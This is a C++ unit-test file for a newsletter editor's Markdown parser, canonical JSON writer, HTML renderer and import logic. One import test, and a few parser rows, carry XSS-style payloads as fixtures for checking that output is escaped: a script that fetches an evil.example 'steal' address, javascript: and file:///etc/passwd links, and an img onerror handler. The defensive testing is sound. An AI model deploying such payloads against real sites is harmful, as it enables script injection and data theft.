/*
 * Checks newsletter Markdown from import to output: the block tree it is parsed into, the
 * canonical JSON text of that tree, the HTML rendered from it, and the record and cover steps
 * around them. Most tests are tables whose rows carry a name that is printed on failure, so one
 * broken rule shows up as one named row. Parse results are mainly compared as canonical text,
 * which means the canonical writer takes part in the parser tests, and a fault in it shows in
 * both. The tests share only the builders below and keep no state between them; the one that needs
 * files makes its own temporary folder.
 */
#include "support/ErrorText.h"
#include "base/Json.h"
#include "editors/NewsletterFiles.h"
#include "newsletters/NewsletterDocument.h"
#include "workspace/RecordKinds.h"

#include <gtest/gtest.h>

#include <QFile>
#include <QTemporaryDir>

using namespace quillmere;
using namespace quillmere::newsletters;
using quillmere::test::errorOf;

namespace {

// Builders for the expected canonical texts, so each case reads as the tree it stands for.
QString doc(const QString& blocks) { return R"({"attrs":{"schemaVersion":"v1"},"content":[)" + blocks + R"(],"type":"doc"})"; }
// The inlines are finished JSON, joined with commas by the caller. Keys stand in sorted order in
// all these builders, content before type here, because the canonical text sorts them and the
// comparison is exact.
QString para(const QString& inlines) { return R"({"content":[)" + inlines + R"(],"type":"paragraph"})"; }
// The words go in unescaped, so a caller writes them as JSON would hold them: the raw HTML case
// passes a backslash and an n where the parsed text has a line feed.
QString text(const QString& words) { return R"({"text":")" + words + R"(","type":"text"})"; }
// Marks are listed from the outside in: for the b in "**a *b***" that is strong, then em. Another
// order makes another text and fails the comparison.
QString marked(const QString& words, const QString& marks)
{
    return R"({"marks":[)" + marks + R"(],"text":")" + words + R"(","type":"text"})";
}
QString mark(const QString& type) { return R"({"type":")" + type + R"("})"; }
QString link(const QString& href) { return R"({"attrs":{"href":")" + href + R"("},"type":"link"})"; }
// Takes blocks, not inlines: even a one-word list item holds a paragraph around its text.
QString item(const QString& blocks) { return R"({"content":[)" + blocks + R"(],"type":"listItem"})"; }
const QString hardBreak = R"({"type":"hard_break"})";

// Comparing the written text rather than the JSON objects also checks key order, escapes and the
// absence of extra fields.
QString parsed(const QString& markdown) { return NewsletterDocument::canonical(NewsletterDocument::parse(markdown)); }

// One row of the parsing table; the name appears only in the failure message, and expected is the
// whole document, not just the block of interest.
struct ParseCase {
    const char* name;
    QString markdown;
    QString expected;
};

} // namespace

TEST(NewsletterDocument, MarkdownBecomesTheBlockTree)
{
    // The address has to be https: the rows with an http picture show that such a picture falls
    // back to plain text.
    const QString picture = "https://cdn.example.com/a.png";
    // Rows that are easy to break: a line break inside a paragraph becomes a text node of its own
    // holding one space, and neighbouring text nodes are not joined. Of the six links only the
    // mailto one keeps its mark; http, a relative path, a user name in the address, upper-case
    // HTTPS and javascript all leave just their words. A picture becomes a block only when it is
    // alone in its paragraph or heading. An ordered list takes both order and start from its first
    // number, so "3." and "3)" give the same tree.
    const QList<ParseCase> cases{
        {"empty", "", doc("")},
        {"blank lines only", "\n\n   \n", doc("")},
        {"one word", "Hi", doc(para(text("Hi")))},
        {"two lines keep three text nodes", "one\ntwo", doc(para(text("one") + "," + text(" ") + "," + text("two")))},
        {"two trailing spaces break the line", "one  \ntwo", doc(para(text("one") + "," + hardBreak + "," + text("two")))},
        {"a backslash breaks the line", "one\\\ntwo", doc(para(text("one") + "," + hardBreak + "," + text("two")))},
        {"strong around emphasis", "**a *b***",
         doc(para(marked("a ", mark("strong")) + "," + marked("b", mark("strong") + "," + mark("em"))))},
        {"code inside strong", "**`x`**", doc(para(marked("x", mark("strong") + "," + mark("code"))))},
        {"emphasis inside emphasis gives two marks", "*a _b_*",
         doc(para(marked("a ", mark("em")) + "," + marked("b", mark("em") + "," + mark("em"))))},
        {"strikethrough", "~~gone~~", doc(para(marked("gone", mark("strikethrough"))))},
        {"only https and mailto links keep their mark",
         "[a](http://e.com) [b](rel/path) [c](https://u@e.com) [d](mailto:me@e.com) [e](HTTPS://e.com) [f](javascript:x)",
         doc(para(text("a") + "," + text(" ") + "," + text("b") + "," + text(" ") + "," + text("c") + "," + text(" ") + ","
                  + marked("d", link("mailto:me@e.com")) + "," + text(" ") + "," + text("e") + "," + text(" ") + "," + text("f")))},
        {"a link inside strong", "**[go](https://e.com/x)**",
         doc(para(marked("go", mark("strong") + "," + link("https://e.com/x"))))},
        {"an address in angle brackets is a link, a bare one is not", "<https://e.com> https://e.org",
         doc(para(marked("https://e.com", link("https://e.com")) + "," + text(" https://e.org")))},
        {"a picture alone is a picture block", "![](" + picture + ")",
         doc(R"({"content":[{"attrs":{"alt":null,"src":")" + picture + R"("},"type":"image2"}],"type":"captionedImage"})")},
        {"a heading of one picture loses its level", "# ![Chart *one*](" + picture + ")",
         doc(R"({"content":[{"attrs":{"alt":"Chart one","src":")" + picture + R"("},"type":"image2"}],"type":"captionedImage"})")},
        {"an http picture stays its text", "![pic](http://e.com/a.png)", doc(para(text("pic")))},
        {"an http picture without text reads Image", "![](http://e.com/a.png)", doc(para(text("Image")))},
        {"a picture in running text is a linked text", "see ![pic](" + picture + ") here",
         doc(para(text("see ") + "," + marked("pic", link(picture)) + "," + text(" here")))},
        {"fenced code keeps its first word and final line break", "```swift extra words\nlet a = 1\n```",
         doc(R"({"attrs":{"language":"swift"},"content":[{"text":"let a = 1\n","type":"text"}],"type":"code_block"})")},
        {"an empty fence has no content and no language", "```\n```", doc(R"({"attrs":{"language":null},"type":"code_block"})")},
        {"indented code", "    x = 1\n", doc(R"({"attrs":{"language":null},"content":[{"text":"x = 1\n","type":"text"}],"type":"code_block"})")},
        {"a long language is cut to fifty characters", "```" + QString(60, 'k') + "\nx\n```",
         doc(R"({"attrs":{"language":")" + QString(50, 'k') + R"("},"content":[{"text":"x\n","type":"text"}],"type":"code_block"})")},
        {"raw HTML stays text", "<div>\n<script>alert(1)</script>\n</div>\n",
         doc(para(text(R"(<div>\n<script>alert(1)</script>\n</div>)")))},
        {"inline HTML stays text among the words", "a <b>x</b>",
         doc(para(text("a ") + "," + text("<b>") + "," + text("x") + "," + text("</b>")))},
        {"an ordered list from three", "3. a\n4. b",
         doc(R"({"attrs":{"order":3,"start":3},"content":[)" + item(para(text("a"))) + "," + item(para(text("b")))
             + R"(],"type":"orderedList"})")},
        {"a parenthesis list is the same list", "3) a\n4) b",
         doc(R"({"attrs":{"order":3,"start":3},"content":[)" + item(para(text("a"))) + "," + item(para(text("b")))
             + R"(],"type":"orderedList"})")},
        {"a bullet list with a nested quote", "- a\n\n  > q",
         doc(R"({"content":[)" + item(para(text("a")) + R"(,{"content":[)" + para(text("q")) + R"(],"type":"blockquote"})")
             + R"(],"type":"bulletList"})")},
        {"setext and ATX headings alike", "Top\n===\n\n### Third",
         doc(R"({"attrs":{"level":1},"content":[)" + text("Top") + R"(],"type":"heading"},{"attrs":{"level":3},"content":[)"
             + text("Third") + R"(],"type":"heading"})")},
        {"a rule", "a\n\n---", doc(para(text("a")) + R"(,{"type":"horizontal_rule"})")},
        {"table syntax stays text", "| a |\n|---|",
         doc(para(text("| a |") + "," + text(" ") + "," + text("|---|")))},
        {"emoji, CJK and combining marks pass through", QString::fromUtf8("café e\xCC\x81 日本語 👋🏽"),
         doc(para(text(QString::fromUtf8("café e\xCC\x81 日本語 👋🏽"))))},
    };
    // EXPECT rather than ASSERT lets the remaining rows run after a failure.
    for (const ParseCase& c : cases)
        EXPECT_EQ(parsed(c.markdown), c.expected) << c.name;
}

TEST(NewsletterDocument, EscapesAndEntitiesResolveToTheirCharacters)
{
    // Four forms in one paragraph: a backslash before a star, a named entity, a numeric entity
    // (233 is é), and an entity inside a link's address, which must be resolved there too.
    const QJsonObject document = NewsletterDocument::parse(R"(\*not em\* &amp; &#233; [x](https://e.com/a?b=1&amp;c=2))");
    QString words;
    QString href;
    for (const QJsonValue& node : document["content"].toArray().first()["content"].toArray()) {
        // Joining the words makes the check independent of how many text nodes the parser splits
        // the paragraph into.
        words += node["text"].toString();
        // Only the link's text should carry marks, so the first mark of a marked node is the link;
        // a stray emphasis from the escaped stars would also leave words without their stars and
        // fail below.
        if (node["marks"].isArray())
            href = node["marks"].toArray().first()["attrs"]["href"].toString();
    }
    EXPECT_EQ(words, QString::fromUtf8("*not em* & é x"));
    EXPECT_EQ(href, "https://e.com/a?b=1&c=2");
}

TEST(NewsletterDocument, LimitsOfSizeAndNesting)
{
    // The limit is inclusive: 200,000 characters pass and one more is refused.
    EXPECT_EQ(errorOf([] { NewsletterDocument::parse(QString(200'000, 'a')); }), "");
    EXPECT_EQ(errorOf([] { NewsletterDocument::parse(QString(200'001, 'a')); }), "Use Markdown with up to 200,000 characters.");
    // Three characters are far below the limit, yet a NUL among them is refused, with the same
    // message as an oversized text.
    EXPECT_EQ(errorOf([] { NewsletterDocument::parse(QString("a") + QChar(0) + "b"); }), "Use Markdown with up to 200,000 characters.");

    // A long body is converted to its end: formatting past the first 64 KB is kept.
    const QString longBody = QString("word ").repeated(20'000) + "\n\n**late**";
    // 20,000 times the five characters of "word " is 100,000, so the bold word lies well past
    // 65,536 while the whole stays under the 200,000 limit. The last block is compared because a
    // conversion that stopped early would lose exactly that one.
    const QJsonArray blocks = NewsletterDocument::parse(longBody)["content"].toArray();
    EXPECT_EQ(NewsletterDocument::canonical(blocks.last()), para(marked("late", mark("strong"))));

    // Builds one quote sign per level before a single word: depth 2 is "> > p".
    const auto quoted = [](int depth) -> QString { return QString("> ").repeated(depth) + "p"; };
    EXPECT_EQ(errorOf([&] { NewsletterDocument::parse(quoted(30)); }), "");
    // Depth 31 and depth 32 are refused with different messages, so two limits lie side by side
    // here. Moving either by one changes which message a writer sees.
    EXPECT_EQ(errorOf([&] { NewsletterDocument::parse(quoted(31)); }), "Simplify the newsletter’s nested formatting.");
    EXPECT_EQ(errorOf([&] { NewsletterDocument::parse(quoted(32)); }), "Simplify the newsletter’s nested Markdown.");
    // Far beyond the limit the answer must still be an ordinary error, not a crash from deep
    // recursion.
    EXPECT_EQ(errorOf([&] { NewsletterDocument::parse(quoted(5000)); }), "Simplify the newsletter’s nested Markdown.");

    // "*w *w a w* w*": each emphasis inside the one before.
    const auto emphasised = [](int depth) -> QString { return QString("*w ").repeated(depth) + "a" + QString(" w*").repeated(depth); };
    // The nodes nearer the edges carry fewer marks than the one in the middle, so the nesting
    // depth is the largest count over all nodes: for depth 2, the outer words have one mark and
    // the inner ones two.
    qsizetype deepest = 0;
    for (const QJsonValue& node : NewsletterDocument::parse(emphasised(30))["content"][0]["content"].toArray())
        deepest = std::max(deepest, node["marks"].toArray().size());
    // Thirty equal em marks stay thirty; repeated marks are not merged, and that is what makes the
    // depth countable.
    EXPECT_EQ(deepest, 30);
    // Emphasis shares the limit of 30 with quotes, and the same message at 31.
    EXPECT_EQ(errorOf([&] { NewsletterDocument::parse(emphasised(31)); }), "Simplify the newsletter’s nested formatting.");
}

// Keys are ordered by code point after NFC, but written as they came. In the seven-key row the
// order is a, 日 (U+65E5), U+E000, U+FF21, U+FFFD, U+1F389, U+1F600; plain UTF-16 order would put
// both emoji before U+E000, since their first unit is U+D83C or U+D83D.
TEST(NewsletterDocument, CanonicalTextOfGoldenValues)
{
    // The result is dereferenced unchecked, so each literal passed in has to be valid JSON.
    const auto value = [](const char* json) { return *json::parseValue(QByteArray(json)); };
    // The input is a QJsonValue so that arrays and bare scalars can be written as well as objects.
    // The scalar row fixes the spelling: slashes and U+007F are not escaped, other control
    // characters use short escapes or lower-case hex, and 3.0 is written as 3. The large integer
    // is 2^53 + 1, which a double cannot hold, so it fails if integers pass through one.
    const struct {
        const char* name;
        QJsonValue input;
        QString expected;
    } cases[]{
        {"the empty document", NewsletterDocument::parse(""), R"({"attrs":{"schemaVersion":"v1"},"content":[],"type":"doc"})"},
        {"one word", NewsletterDocument::parse("Hi"),
         R"({"attrs":{"schemaVersion":"v1"},"content":[{"content":[{"text":"Hi","type":"text"}],"type":"paragraph"}],"type":"doc"})"},
        {"upper case before lower case", value(R"({"b":1,"B":2,"a":3})"), R"({"B":2,"a":3,"b":1})"},
        // U+FF21 sorts before U+1F600 by code point, though its UTF-16 unit is the larger.
        {"code points, not UTF-16 units", QJsonObject{{QString::fromUtf8("😀"), 2}, {QString::fromUtf8("Ａ"), 1}},
         QString::fromUtf8(R"({"Ａ":1,"😀":2})")},
        // e + U+0301 is é (U+00E9) after NFC, after "f"; the key itself is written as it was.
        // An emoji beside characters high in the BMP, where UTF-16 order and code point order part.
        {"emoji and high BMP keys together",
         QJsonObject{{QString::fromUtf8("😀"), 1}, {QString::fromUtf8("\uFFFD"), 2}, {QString::fromUtf8("Ａ"), 3}, {"a", 4},
                     {QString::fromUtf8("\uE000"), 5}, {QString::fromUtf8("🎉x"), 6}, {QString::fromUtf8("日"), 7}},
         QString::fromUtf8("{\"a\":4,\"日\":7,\"\uE000\":5,\"Ａ\":3,\"\uFFFD\":2,\"🎉x\":6,\"😀\":1}")},
        {"keys compared after NFC", QJsonObject{{QString::fromUtf8("e\xCC\x81"), 2}, {"f", 1}},
         QString::fromUtf8("{\"f\":1,\"e\xCC\x81\":2}")},
        {"CJK keys", QJsonObject{{QString::fromUtf8("本"), 3}, {QString::fromUtf8("日"), 2}, {"z", 1}},
         QString::fromUtf8(R"({"z":1,"日":2,"本":3})")},
        {"a key that is a prefix comes first", value(R"({"ab":1,"a":2})"), R"({"a":2,"ab":1})"},
        {"empty containers", value(R"({"a":{},"b":[]})"), R"({"a":{},"b":[]})"},
        {"scalars", value(R"(["a/b","\t\n\r\b\f","\u0001\u001f\u007f","\"\\",null,true,false,-12,0,3.0,1.5])"),
         QString(R"(["a/b","\t\n\r\b\f","\u0001\u001f)") + QChar(0x7F) + R"(","\"\\",null,true,false,-12,0,3,1.5])"},
        {"text as written: emoji, CJK, combining marks", QJsonArray{QString::fromUtf8("👩‍👩‍👧 日本 e\xCC\x81 é")},
         QString::fromUtf8("[\"👩‍👩‍👧 日本 e\xCC\x81 é\"]")},
        {"a bare string", QJsonValue("x"), R"("x")"},
        {"a large integer", QJsonValue(qint64(9007199254740993)), "9007199254740993"},
    };
    for (const auto& c : cases) {
        const QString written = NewsletterDocument::canonical(c.input);
        EXPECT_EQ(written, c.expected) << c.name;
        // Read back and written again, the text is the same.
        const std::optional<QJsonValue> reread = json::parseValue(written.toUtf8());
        // ASSERT, because the next line dereferences the value.
        ASSERT_TRUE(reread) << c.name;
        EXPECT_EQ(NewsletterDocument::canonical(*reread), written) << c.name;
    }
    // 58 characters: 31 up to the end of attrs, 13 for the comma and the empty content, 13 for the
    // comma and the type, and the closing brace.
    EXPECT_EQ(NewsletterDocument::canonical(NewsletterDocument::parse("")).size(), 58);
}

// Rendering is checked on single nodes as well as whole documents, including nodes the parser
// would not produce, since it must cope with any tree it is given.
TEST(NewsletterDocument, HtmlOfNodes)
{
    const auto node = [](const char* json) { return *json::parseObject(QByteArray(json)); };
    // Heading levels are clamped to 1 to 6, so 9 gives h6 and 0 gives h1, while a missing level
    // gives h2. The start attribute is written only when a list does not begin at 1. A link whose
    // address is missing or not a string leaves its text bare, and a picture without alt text
    // shows its address instead.
    const struct {
        const char* name;
        QJsonObject input;
        QString expected;
    } cases[]{
        {"a parsed document", NewsletterDocument::parse("# Hi\n\n**b**"), "<article><h1>Hi</h1><p><strong>b</strong></p></article>"},
        {"text and address escaped", node(R"({"type":"text","text":"<&\"'","marks":[{"type":"link","attrs":{"href":"https://e.com/?a=1&b=\"'<"}}]})"),
         R"(<a href="https://e.com/?a=1&amp;b=&quot;&#39;&lt;">&lt;&amp;&quot;&#39;</a>)"},
        {"the first mark innermost", node(R"({"type":"text","text":"x","marks":[{"type":"strong"},{"type":"em"},{"type":"strikethrough"},{"type":"code"}]})"),
         "<code><s><em><strong>x</strong></em></s></code>"},
        {"an unknown mark and an unusable link change nothing",
         node(R"({"type":"text","text":"x","marks":[{"type":"glow"},{"type":"link","attrs":{"href":1}},{"type":"link"}]})"), "x"},
        {"heading level 9", node(R"({"type":"heading","attrs":{"level":9}})"), "<h6></h6>"},
        {"heading level 0", node(R"({"type":"heading","attrs":{"level":0}})"), "<h1></h1>"},
        {"heading without a level", node(R"({"type":"heading"})"), "<h2></h2>"},
        {"an ordered list from 1", NewsletterDocument::parse("1. a")["content"][0].toObject(), "<ol><li><p>a</p></li></ol>"},
        {"an ordered list from 3", NewsletterDocument::parse("3. a")["content"][0].toObject(), R"(<ol start="3"><li><p>a</p></li></ol>)"},
        {"a picture with null alt", NewsletterDocument::parse("![](https://e.com/a.png)")["content"][0].toObject(),
         R"(<figure><p><a href="https://e.com/a.png">Image: https://e.com/a.png</a></p></figure>)"},
        {"code without a language", NewsletterDocument::parse("```\na < b\n```")["content"][0].toObject(),
         "<figure><figcaption>Code</figcaption><pre><code>a &lt; b\n</code></pre></figure>"},
        {"breaks and rules", NewsletterDocument::parse("a  \nb\n\n***"), "<article><p>a<br>b</p><hr></article>"},
        {"an unknown block shows only its children", node(R"({"type":"table","content":[{"type":"text","text":"x"}]})"), "x"},
        {"raw HTML comes out escaped", NewsletterDocument::parse("<script>alert(1)</script>"),
         "<article><p>&lt;script&gt;alert(1)&lt;/script&gt;</p></article>"},
    };
    for (const auto& c : cases)
        EXPECT_EQ(NewsletterDocument::render(c.input), c.expected) << c.name;
}

// The first line is a title only if it is one number sign, a space and some words. Otherwise the
// fallback name becomes the title and the line stays in the body.
TEST(NewsletterDocument, ImportSplitsTitleAndBody)
{
    // Used at both ends of one row: the leading mark is dropped, as it would hide the number sign,
    // and the trailing one is kept as text. In the same row CR LF becomes LF, giving title T and a
    // body of A, line feed, B and the mark.
    const QString bom = QString(QChar(0xFEFF));
    const struct {
        const char* name;
        QString text;
        NewsletterDocument::ImportedMarkdown expected;
    } cases[]{
        {"title line, blank line, text", "# Weekly notes\n\nText", {"Weekly notes", "Text"}},
        {"no space after the number sign", "#Weekly\nText", {"file", "#Weekly\nText"}},
        {"two number signs", "## Weekly\nText", {"file", "## Weekly\nText"}},
        {"number sign and spaces only", "#   \nText", {"file", "#   \nText"}},
        {"one heading line", "# Only", {"Only", ""}},
        {"one heading line and a line feed", "# Only\n", {"Only", ""}},
        {"CR LF and a leading BOM", bom + "# T\r\n\r\nA\r\nB" + bom, {"T", "A\nB" + bom}},
        {"a lone carriage return stays", "a\rb", {"file", "a\rb"}},
        {"leading spaces survive, blank lines do not", "# T\n\n\n   indented", {"T", "   indented"}},
    };
    // The second argument is the title to fall back on; a file import passes a name derived from
    // the file, as the next test shows.
    for (const auto& c : cases)
        EXPECT_EQ(NewsletterDocument::importMarkdown(c.text, "file"), c.expected) << c.name;
}

// A file someone sent: too large, or full of scripts, hostile links and outside pictures. The import
// refuses the first and keeps the rest as words; nothing it holds survives as markup or a request.
TEST(NewsletterDocument, HostileImportedFileStaysWords)
{
    QTemporaryDir folder;
    const QString large = folder.filePath("large.md");
    {
        // The inner scope closes the file before it is read, so that buffered bytes have reached
        // the disk.
        QFile file(large);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        // One byte over the limit is the smallest file that must be refused.
        file.write(QByteArray(editors::markdownImportLimit + 1, 'a'));
    }
    const auto refused = editors::readMarkdownFile(large);
    // The result is a variant: index 0 holds the imported text, index 1 the message for the
    // writer. The index is asserted first because std::get throws on the wrong one.
    ASSERT_EQ(refused.index(), 1u);
    EXPECT_EQ(std::get<1>(refused), "Choose a Markdown file under 800 KB.");

    const QString hostile = folder.filePath("Hostile issue.md");
    {
        QFile file(hostile);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("<script>fetch('https://evil.example/steal')</script>\n\n"
                   "[click](javascript:alert(1)) [data](data:text/html,<b>x</b>) [file](file:///etc/passwd)\n\n"
                   "![tracker](https://evil.example/pixel.gif)\n\n"
                   "<img src=\"https://evil.example/b.png\" onerror=\"alert(1)\">\n");
    }
    const auto read = editors::readMarkdownFile(hostile);
    ASSERT_EQ(read.index(), 0u);
    const NewsletterDocument::ImportedMarkdown imported = std::get<0>(read);
    // The text does not begin with a heading, so the title is the file name without its ending.
    EXPECT_EQ(imported.title, "Hostile issue");
    // Runs the whole path of an imported file: read, parse, render.
    const QString html = NewsletterDocument::render(NewsletterDocument::parse(imported.body));
    // These checks look for live tags and addresses, not for the words themselves: an escaped
    // script tag may still be read as text, as its angle bracket no longer opens an element.
    EXPECT_FALSE(html.contains("<script")) << qPrintable(html);
    EXPECT_FALSE(html.contains("<img")) << qPrintable(html);
    EXPECT_FALSE(html.contains("javascript:")) << qPrintable(html);
    EXPECT_FALSE(html.contains("href=\"data:")) << qPrintable(html);
    EXPECT_FALSE(html.contains("href=\"file:")) << qPrintable(html);
    // The picture is a link to its address, never an embedded image.
    EXPECT_TRUE(html.contains(R"(<figure><p><a href="https://evil.example/pixel.gif">Image: tracker</a></p></figure>)")) << qPrintable(html);
}

TEST(NewsletterDocument, LocalCopyKeepsTheWordsAndDropsTheSendingState)
{
    const QDateTime now = QDateTime::fromString("2026-12-15T10:00:00Z", Qt::ISODate);
    // The audience and sendEmail values deliberately differ from the defaults checked at the end
    // of this test; otherwise a copy that lost them and fell back to the defaults would pass.
    const WorkspaceRecord sent("newsletter", {{"id", "n-1"}, {"projectId", "project-1"}, {"title", "Issue"}, {"subtitle", "Sub"},
                                               {"body", "Body"}, {"audience", "only_paid"}, {"sendEmail", false},
                                               {"coverImage", QJsonObject{{"file", "c.png"}}}, {"state", "published"},
                                               {"remoteId", "42"}, {"publication", "p"}, {"editUrl", "https://x"},
                                               {"syncedRevision", 3}, {"remoteFingerprint", "ab"}, {"revision", 3},
                                               {"scheduledAt", "2026-12-16T10:00:00.000Z"}, {"referenceId", "r"}});

    const WorkspaceRecord copy = NewsletterDocument::localCopy(sent, now);
    EXPECT_EQ(copy.kind, "newsletter");
    EXPECT_NE(copy.id(), "n-1");
    EXPECT_EQ(copy["title"], "Issue (copy)");
    EXPECT_EQ(copy["state"], "draft");
    EXPECT_EQ(copy.projectID(), "project-1");
    for (const char* kept : {"subtitle", "body", "audience", "sendEmail", "coverImage"})
        EXPECT_EQ(copy.fields.value(kept), sent.fields.value(kept)) << kept;
    // The fields have to be absent, not merely empty. They tie the original to its remote
    // newsletter, and a copy that held them would pass for the one already sent.
    for (const char* dropped : {"remoteId", "publication", "editUrl", "syncedRevision", "remoteFingerprint", "revision", "scheduledAt", "referenceId"})
        EXPECT_FALSE(copy.fields.contains(dropped)) << dropped;

    // Lays the given fields over a fresh newsletter record and copies it, so a case names only
    // what it is about.
    const auto titled = [&](const QJsonObject& fields) {
        WorkspaceRecord source = WorkspaceRecord::newRecord("newsletter", "", now);
        for (auto it = fields.begin(); it != fields.end(); ++it)
            source.fields.insert(it.key(), it.value());
        return NewsletterDocument::localCopy(source, now);
    };
    EXPECT_EQ(titled({{"title", ""}})["title"], "Untitled (copy)");
    // A title is cut so that it and the suffix fit in 300 units: 293 + 7 for " (copy)".
    EXPECT_EQ(titled({{"title", QString(400, 'x')}})["title"], QString(293, 'x') + " (copy)");
    // The 293rd unit falls inside an emoji, which goes whole.
    EXPECT_EQ(titled({{"title", QString(QString(292, 'x') + QString::fromUtf8("😀") + "tail")}})["title"].size(), 299);
    // An accent is never cut from its letter.
    EXPECT_EQ(titled({{"title", QString(QString(292, 'x') + QString::fromUtf8("e\xCC\x81") + "tail")}})["title"], QString(292, 'x') + " (copy)");
    const WorkspaceRecord plain = titled({{"title", "T"}});
    // Neither field was given in the source, so these are the defaults: emailed, and to everyone.
    EXPECT_EQ(plain.fields.value("sendEmail"), QJsonValue(true));
    EXPECT_EQ(plain["audience"], "everyone");
}

TEST(NewsletterDocument, LeadingCoverGoesFirstOnce)
{
    const QString cover = "https://cdn.example.com/cover.png";
    // The title is used only for the picture's alt text, "Cover for Issue".
    const QJsonObject once = NewsletterDocument::withLeadingCover(NewsletterDocument::parse("Text"), cover, "Issue");
    EXPECT_EQ(NewsletterDocument::canonical(once),
              doc(R"({"content":[{"attrs":{"alt":"Cover for Issue","src":")" + cover + R"("},"type":"image2"}],"type":"captionedImage"},)"
                  + para(text("Text"))));
    // Adding the same cover again changes nothing, so the step can be repeated on a document that
    // already has it.
    EXPECT_EQ(NewsletterDocument::withLeadingCover(once, cover, "Issue"), once);
    // Only an equal cover counts as present. With a different address the new cover goes in front
    // and the earlier one moves to second place, giving three blocks with the text.
    const QJsonObject another = NewsletterDocument::withLeadingCover(once, "https://cdn.example.com/other.png", "Issue");
    EXPECT_EQ(another["content"].toArray().size(), 3);
    EXPECT_EQ(another["content"][1], once["content"][0]);
    // A first picture that is not the cover stays, after the cover.
    const QJsonObject picture = NewsletterDocument::parse("![](https://e.com/a.png)");
    const QJsonObject covered = NewsletterDocument::withLeadingCover(picture, cover, "Issue");
    EXPECT_EQ(covered["content"].toArray().size(), 2);
    EXPECT_EQ(covered["content"][1], picture["content"][0]);
    // A document without content gets one.
    EXPECT_EQ(NewsletterDocument::withLeadingCover(QJsonObject{{"type", "doc"}}, cover, "T")["content"].toArray().size(), 1);
}
